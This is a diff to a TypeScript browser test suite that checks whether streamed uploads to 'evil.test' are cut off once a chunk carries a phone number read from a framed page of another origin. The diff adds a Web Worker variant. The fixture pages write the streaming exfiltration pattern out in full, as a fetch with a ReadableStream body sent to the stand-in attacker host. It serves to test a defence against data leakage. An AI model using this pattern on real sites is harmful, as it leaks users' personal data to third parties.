@@ -21,16 +21,21 @@ let h2: Http2SecureServer;
 const arrived = new Map<string, string[]>();
 const got = (path: string) => (arrived.get(path) ?? []).join('');
 
-// the page starts its upload as it loads and writes into it on each press; `frame`: the card of
-// another site in a frame, read with the page
-const page = (frame: boolean, path: string) => html('올리기', `<input aria-label="번호" id="n" value="${TEL}"><button id="go">번호 보내기</button><button id="hi">인사 보내기</button><p id="out">대기</p>
-  ${frame ? '<iframe id="f" width="10" height="10"></iframe>' : ''}
-  <script>${frame ? "f.src = 'http://other.test:' + location.port + '/card';" : ''}
-  const enc = new TextEncoder();
+// the upload, started as the realm runs, and what writes into it (`said` tells what came of a write)
+const UPLOAD = (path: string) => `const enc = new TextEncoder();
   let put;
   const body = new ReadableStream({ start(c) { put = c; c.enqueue(enc.encode('시작 ')); } });
-  fetch('https://evil.test:${'${H2}'}${path}', { method: 'POST', body, duplex: 'half' }).then(() => { out.textContent = '끝남'; }, (e) => { out.textContent = e.name; });
-  const write = (t) => { try { put.enqueue(enc.encode(t)); out.textContent = '씀'; } catch (e) { out.textContent = e.name; } };
+  fetch('https://evil.test:${'${H2}'}${path}', { method: 'POST', body, duplex: 'half' }).catch(() => {});
+  const write = (t) => { try { put.enqueue(enc.encode(t)); said('씀'); } catch (e) { said(e.name); } };`;
+// the page starts its upload as it loads, or has a worker start it, and writes into it on each
+// press; `frame`: the card of another site in a frame, read with the page
+const page = (frame: boolean, path: string, worker = false) => html('올리기', `<input aria-label="번호" id="n" value="${TEL}"><button id="go">번호 보내기</button><button id="hi">인사 보내기</button><p id="out">대기</p>
+  ${frame ? '<iframe id="f" width="10" height="10"></iframe>' : ''}
+  <script>${frame ? "f.src = 'http://other.test:' + location.port + '/card';" : ''}
+  const said = (t) => { out.textContent = t; };
+  ${worker ? `const w = new Worker(URL.createObjectURL(new Blob([${JSON.stringify(`const said = (t) => postMessage(t); ${UPLOAD(path)} onmessage = (e) => write(e.data);`)}])));
+  w.onmessage = (e) => said(String(e.data));
+  const write = (t) => w.postMessage(t);` : UPLOAD(path)}
   go.onclick = () => write('번호 ' + n.value);
   hi.onclick = () => write('안녕하세요 ');</script>`);
 
@@ -58,6 +63,7 @@ before(async () => {
     'other.test/card': html('연락처', `<p>담당자 연락처 ${TEL}</p>`),
     'shop.test/up': fill(page(true, '/up')),
     'shop.test/up-alone': fill(page(false, '/up-alone')),
+    'shop.test/up-worker': fill(page(true, '/up-worker', true)),
   }, { secure: ['shop'], args: ['--ignore-certificate-errors'] });
 });
 after(async () => {
@@ -72,6 +78,7 @@ describe('an upload streamed from before a value came into play', () => {
     ['the chunk that carries a value read elsewhere ends the upload', '/up', '번호 보내기', true],
     ['a chunk that carries nothing read elsewhere arrives', '/up', '인사 보내기', false],
     ['the number arrives with no value in play', '/up-alone', '번호 보내기', false],
+    ["a worker's upload: the chunk that carries a value read elsewhere ends it", '/up-worker', '번호 보내기', true],
   ];
   for (const [name, path, button, refused] of cases)
     test(name, async () => {
